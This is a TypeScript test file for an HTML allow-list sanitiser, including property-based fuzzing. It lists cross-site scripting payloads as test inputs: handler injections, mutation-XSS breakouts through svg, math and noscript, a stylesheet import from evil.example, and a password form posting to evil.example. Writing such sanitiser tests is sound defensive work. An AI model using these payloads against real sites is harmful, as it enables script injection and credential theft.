// The first pass over server HTML: nothing outside the allow-list may reach a parser, whatever
// the input's shape, and what is allowed keeps its meaning.
import fc from 'fast-check';
import { describe, expect, it } from 'vitest';
import { ALLOWED_ATTR, ALLOWED_TAGS } from '../../../shared/html-profile';
import { allowListHtml } from './html-allow-list';

const tags = new Set(ALLOWED_TAGS);
const attrs = new Set(ALLOWED_ATTR);

function parsed(html: string): HTMLTemplateElement {
  const template = document.createElement('template');
  template.innerHTML = html;
  return template;
}

/** Every element and attribute the browser would build from the text, outside the allow-list. */
function strangers(html: string): string[] {
  const found: string[] = [];
  for (const element of parsed(html).content.querySelectorAll('*')) {
    const name = element.localName;
    if (!tags.has(name) || element.namespaceURI !== 'http://www.w3.org/1999/xhtml') {
      found.push(name);
    }
    for (const attribute of element.attributes) {
      if (!attrs.has(attribute.name)) found.push(`${name}[${attribute.name}]`);
    }
  }
  return found;
}

describe('allowListHtml', () => {
  it.each([
    ['quoted handlers', '<img src="/m/a.png" onerror="alert(1)" onload="alert(2)">'],
    ['mixed case', '<IMG SRC="/m/a.png" OnError="alert(1)"><B oNcLiCk=alert(2)>b</B>'],
    ['unquoted', '<img src=/m/a.png onerror=alert(1)><p onclick=alert(2)>x</p>'],
    ['focus and autofocus', '<a href="#" onfocus="alert(1)" autofocus>a</a>'],
    ['a slash between attributes', '<img/src="/m/a.png"/onerror=alert(1)>'],
    ['a handler after a quote', '<img src="/m/a.png"onerror=alert(1)>'],
    ['a style attribute', '<p style="position:fixed;inset:0">cover</p>'],
    ['a style element', '<style>@import "//evil.example/x.css";</style><p>x</p>'],
    ['a script with a tag inside', '<script>"<img src=x onerror=alert(1)>"</script>'],
    ['a self-closed script', '<script/><img src=x onerror=alert(1)></script><p>after</p>'],
    ['svg breaking out', '<svg><style><img src=x onerror=alert(1)></style></svg>'],
    ['math with a table', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    ['a comment closing early', '<!--><img src=x onerror=alert(1)>-->'],
    ['a textarea', '<textarea><img src=x onerror=alert(1)></textarea>'],
    ['noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['an unfinished tag', '<p>x</p><img src=x onerror=alert(1)'],
    ['a form', '<form action="//evil.example"><input name="password"><button>go</button></form>'],
  ])('leaves nothing outside the allow-list: %s', (_case, html) => {
    expect(strangers(allowListHtml(html))).toEqual([]);
  });

  it('keeps the allowed text, links, pictures and character references as they were', () => {
    const html =
      '<h2 dir="rtl">عنوان &amp; نص</h2><p>a &lt; b &copy; <a href="/x?a=1&amp;b=2" title=\'say "hi"\'>link</a></p>' +
      '<img src="/media/a.png" alt="A"><table><tr><td colspan=2>cell</td></tr></table>';
    const out = parsed(allowListHtml(html)).content;
    expect(out.querySelector('h2')?.textContent).toBe('عنوان & نص');
    expect(out.querySelector('h2')?.getAttribute('dir')).toBe('rtl');
    expect(out.querySelector('p')?.textContent).toBe('a < b © link');
    expect(out.querySelector('a')?.getAttribute('href')).toBe('/x?a=1&b=2');
    expect(out.querySelector('a')?.getAttribute('title')).toBe('say "hi"');
    expect(out.querySelector('img')?.getAttribute('src')).toBe('/media/a.png');
    expect(out.querySelector('td')?.getAttribute('colspan')).toBe('2');
  });

  it('keeps the text around dropped elements and drops the content of scripts and styles', () => {
    const out = parsed(
      allowListHtml('<p>one<script>two</script> three<style>p{}</style> <font>four</font></p>'),
    ).content;
    expect(out.textContent).toBe('one three four');
  });

  it('never lets an element or attribute outside the allow-list through, for any input', () => {
    const piece = fc.constantFrom(
      '<',
      '>',
      '/',
      '"',
      "'",
      '=',
      ' ',
      '!--',
      '-->',
      'img',
      'IMG',
      'svg',
      'math',
      'style',
      'script',
      'textarea',
      'noscript',
      'template',
      'p',
      'a',
      'src=x',
      'onerror',
      'onload=alert(1)',
      'oNcLiCk="x"',
      'style="x"',
      'href',
      '&amp;',
      '&',
      '<![CDATA[',
      ']]>',
      'x',
    );
    fc.assert(
      fc.property(fc.array(piece, { maxLength: 40 }), (pieces) => {
        expect(strangers(allowListHtml(pieces.join('')))).toEqual([]);
      }),
      { numRuns: 400 },
    );
  });
});
